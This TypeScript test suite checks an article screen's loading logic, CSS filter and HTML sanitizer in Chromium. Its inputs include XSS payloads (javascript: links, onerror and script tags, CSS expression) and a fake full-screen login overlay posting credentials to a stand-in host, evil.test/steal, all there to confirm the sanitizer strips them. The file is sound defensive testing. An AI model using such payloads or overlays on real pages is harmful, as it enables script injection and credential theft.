/*
 * Checks the article screen at three levels. Model tests feed replies through a fake server and
 * read the resulting state, style tests call cleanStyle as a plain text function, and the HTML
 * tests bundle the sanitizer, load it into Chromium and inspect the DOM it leaves. The browser
 * tests share one page prepared once, and each call of show replaces the content box, so markup
 * does not pile up between them. Where no Chromium is found only that last group is skipped.
 */
import { fileURLToPath } from 'node:url';
import { chromium, type Browser, type Page } from 'playwright-core';
import { build } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { findChromium } from '../../../e2e/support/chromium';
import { createFakeContext, FAKE_DOMAIN } from '../support/fake';
import createArticle from '../../src/pages/article_details/article_details';
import { cleanStyle } from '../../src/pages/article_details/style';

/**
 * The reply has to be registered before onLoad, which sends the request; the flush then lets the
 * reply reach the state before a test reads it. The reply is typed unknown so that malformed ones
 * can be passed too.
 */
async function open(reply: unknown, id = '7') {
  const fake = createFakeContext();
  fake.server.reply('getByIdAritcle', reply);
  const m = createArticle(fake.ctx);
  m.onLoad({ id });
  await fake.flush();
  return { fake, m };
}

/**
 * The base article is type 1 with no video and no outside page; the cases spread it and change
 * only the fields under test.
 */
const ARTICLE = {
  title: '夏季防暑须知',
  create_date_time: '2024-05-06 09:00:00',
  article_type: 1,
  content: '<p>多喝水</p>',
  content_src: '',
  video: '',
};

describe('article screen', () => {
  it('asks for the article by id at the article controller', async () => {
    const { fake } = await open({ datacontent: ARTICLE }, '42');
    const req = fake.server.last('getByIdAritcle')!;
    expect(req.url).toBe(FAKE_DOMAIN + '/article/getByIdAritcle');
    expect(req.fields.id).toBe('42');
  });

  // Type 1 keeps ifsrc false and puts the server's domain before a relative video path, so
  // '/uploads/v/1.mp4' becomes FAKE_DOMAIN + '/uploads/v/1.mp4'. Type 2 sets ifsrc and takes url
  // from content_src, unless that is a script address, which leaves url empty.
  it.each([
    ['type 1 without video', { ...ARTICLE }, { ifsrc: false, video: '', url: '' }],
    [
      'type 1 with video',
      { ...ARTICLE, video: '/uploads/v/1.mp4' },
      { ifsrc: false, video: FAKE_DOMAIN + '/uploads/v/1.mp4', url: '' },
    ],
    ['type "1" as text', { ...ARTICLE, article_type: '1' }, { ifsrc: false }],
    [
      'type 2: web page only',
      { ...ARTICLE, article_type: 2, content_src: 'https://pages.test/a.html' },
      { ifsrc: true, url: 'https://pages.test/a.html' },
    ],
    [
      'type 2 with a script address: blank',
      { ...ARTICLE, article_type: 2, content_src: 'javascript:alert(1)' },
      { ifsrc: true, url: '' },
    ],
  ])('%s', async (_, article, expected) => {
    const { m } = await open({ datacontent: article });
    expect(m.state.status).toBe('ready');
    // The details stay exactly as received, even in the script address case: only the derived url
    // is blanked, so a view has to use url and not details.content_src.
    expect(m.state.details).toEqual(article);
    expect(m.state).toMatchObject(expected);
  });

  it.each([
    ['no datacontent', { result: 1 }],
    ['datacontent null', { datacontent: null }],
    ['text reply without a tag', 'ok'],
  ])('%s: an empty state, not a crash', async (_, reply) => {
    const { m } = await open(reply);
    expect(m.state.status).toBe('empty');
    // ifsrc must stay false here, or an empty article would be shown as a web page without an
    // address.
    expect(m.state.ifsrc).toBe(false);
  });
});

describe('article styles', () => {
  // Each row holds a name, the style given and the style kept. Declarations are judged one by one,
  // so the overlay row loses its position, inset and z-index but still keeps 'background: #fff'.
  // Sizes in em or percent go because they compound: 3em inside 3em is already nine times the
  // outer size, while 18px stays 18px at any depth.
  it.each([
    [
      'colour, alignment and weight',
      'color: #c00; text-align: center; font-weight: bold',
      'color: #c00; text-align: center; font-weight: bold',
    ],
    [
      'rgb and named colours, spacing',
      'COLOR: RGB(1, 2, 3); background-color: yellow; margin: 0 auto; padding: 4px 8px',
      'color: rgb(1, 2, 3); background-color: yellow; margin: 0 auto; padding: 4px 8px',
    ],
    [
      'text decoration and a readable size',
      'text-decoration: underline dotted red; font-size: 18px; line-height: 1.8',
      'text-decoration: underline dotted red; font-size: 18px; line-height: 1.8',
    ],
    ['!important is dropped, the value kept', 'color: red !important', 'color: red'],
    ['a fixed overlay', 'position: fixed; inset: 0; z-index: 9999; background: #fff', 'background: #fff'],
    ['boxes sized or moved', 'width: 100vw; height: 100vh; top: 0; left: 0; transform: scale(50); display: block', ''],
    ['huge and negative sizes', 'font-size: 400px; margin-top: -2000px; padding: 5000px; line-height: 90', ''],
    ['sizes that multiply when nested', 'font-size: 3em; font-size: 300%; font-size: larger', ''],
    [
      'pictures and functions',
      'background: url(https://evil.test/x.png); color: expression(alert(1)); color: var(--van-primary-color)',
      '',
    ],
    ['escapes, comments and quotes', 'col\\6f r: red; color: red/**/; color: "red"; pos\\ition: fixed', ''],
    ['no declarations', ';;: ;color', ''],
  ])('%s', (_case, style, kept) => {
    // The match is exact, so it also fixes the output form: lower case, '; ' between declarations,
    // none at the end, and an empty string when nothing survives.
    expect(cleanStyle(style)).toBe(kept);
  });
});

// DOMPurify needs a real DOM (without one it passes everything through), so
// the whole sanitizer runs in Chromium.
const chromiumPath = findChromium();
describe.skipIf(!chromiumPath)('article HTML in a browser', () => {
  let browser: Browser;
  let page: Page;
  // Building and launching happen once for the group, under a limit of 60 seconds for the slow
  // start.
  beforeAll(async () => {
    // The sanitizer is bundled in memory, with nothing written to disk, as an iife that defines
    // the global ArticleHtml. That form can be injected as a plain script, and show calls it by
    // that name.
    const out = await build({
      configFile: false,
      logLevel: 'silent',
      root: fileURLToPath(new URL('../..', import.meta.url)),
      build: {
        write: false,
        minify: false,
        lib: { entry: 'src/pages/article_details/sanitize.ts', formats: ['iife'], name: 'ArticleHtml', fileName: 'a' },
      },
    });
    // Vite's build may return one output or an array of them, so both shapes are unwrapped before
    // taking the code of the first chunk.
    const code = (Array.isArray(out) ? out[0]! : (out as { output: { code: string }[] })).output[0]!.code;
    browser = await chromium.launch({ executablePath: chromiumPath, headless: true, args: ['--disable-gpu'] });
    page = await browser.newPage({ viewport: { width: 390, height: 844 } });
    // The wrapper is positioned itself, but show looks only at elements inside .content, so the
    // wrapper never adds to the positioned count.
    await page.setContent('<!doctype html><div id="app" style="position: relative"><div class="content"></div></div>');
    await page.addScriptTag({ content: code });
  }, 60_000);
  // If the build or the launch failed, browser is still unset; the optional call keeps a second
  // error from being added to the first.
  afterAll(async () => browser?.close());

  // cleans the HTML, shows it, and tells what the page then holds
  const show = (html: string) =>
    page.evaluate((h) => {
      // This callback runs inside the page and cannot see the test's variables. The HTML therefore
      // goes in as an argument, and only plain data comes back, not elements.
      const box = document.querySelector('.content')!;
      box.innerHTML = (window as unknown as { ArticleHtml: { cleanHtml(x: string): string } }).ArticleHtml.cleanHtml(h);
      const all = [...box.querySelectorAll('*')];
      // Position and z-index are read as computed styles, so an element lifted out of the flow is
      // counted however it got there, not only through a style attribute.
      return {
        html: box.innerHTML,
        text: (box.textContent ?? '').trim(),
        tags: [...new Set(all.map((e) => e.tagName.toLowerCase()))].sort(),
        positioned: all.filter((e) => getComputedStyle(e).position !== 'static').length,
        layered: all.filter((e) => getComputedStyle(e).zIndex !== 'auto').length,
      };
    }, html);

  it('draws no fake login over the app', async () => {
    const got = await show(`
      <div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff;width:100vw;height:100vh">
        <form action="https://evil.test/steal" method="post">
          <label>账号</label><input name="username" placeholder="请输入账号">
          <input type="password" name="password"><select><option>院区</option></select>
          <textarea>x</textarea><button type="submit">登录</button>
        </form>
      </div><p style="color:red">正文</p>`);
    // The form's tags are gone, but the label's text survives beside the paragraph. The words of
    // the select, textarea and button must vanish with their elements, which the exact text
    // pattern below checks.
    expect(got.tags).toEqual(['div', 'p']);
    expect(got.html).not.toMatch(/class=|position|z-index|width|height|form|input|button/);
    expect(got).toMatchObject({ positioned: 0, layered: 0, text: expect.stringMatching(/^账号\s*正文$/) });
    expect(got.html).toContain('style="color: red"');
  });

  // The last column lists the distinct tags left. Both links in the link row stay as elements,
  // giving a single 'a', while the script address must be gone from the markup.
  it.each([
    ['a style element', '<style>body{display:none}</style><p>a</p>', ['p']],
    ['scripts and handlers', '<img src="/uploads/a.png" onerror="alert(1)"><script>alert(2)</script>', ['img']],
    [
      'frames, objects and SVG',
      '<iframe src="https://evil.test"></iframe><object data="x"></object><svg><rect/></svg>',
      [],
    ],
    ['a link that would leave the app', '<a href="javascript:alert(1)">x</a><a href="https://a.test/">y</a>', ['a']],
    ['data attributes and ids', '<p id="app" data-x="1" class="van-popup">a</p>', ['p']],
  ])('drops %s', async (_case, html, tags) => {
    const got = await show(html);
    expect(got.tags).toEqual(tags);
    expect(got.html).not.toMatch(/onerror|script|javascript:|<style|iframe|svg|data-x|id=|class=/);
  });

  it('keeps the article itself: text, pictures, tables and safe links', async () => {
    const got = await show(
      '<h2 style="text-align:center">夏季防暑</h2><p><strong>多喝水</strong><br><img src="/uploads/202405/a.png" alt="图" width="100000"></p>' +
        '<table><tr><td colspan="2">表</td></tr></table><ul><li><a href="https://a.test/">链接</a></li></ul>',
    );
    // The input has no tbody; the browser's HTML parser adds it to the table, so it belongs in the
    // expected tags. Both lists are sorted, so document order does not matter.
    expect(got.tags).toEqual(['a', 'br', 'h2', 'img', 'li', 'strong', 'table', 'tbody', 'td', 'tr', 'ul', 'p'].sort());
    expect(got.html).toContain('target="_blank"');
    expect(got.html).toContain('style="text-align: center"');
  });
});
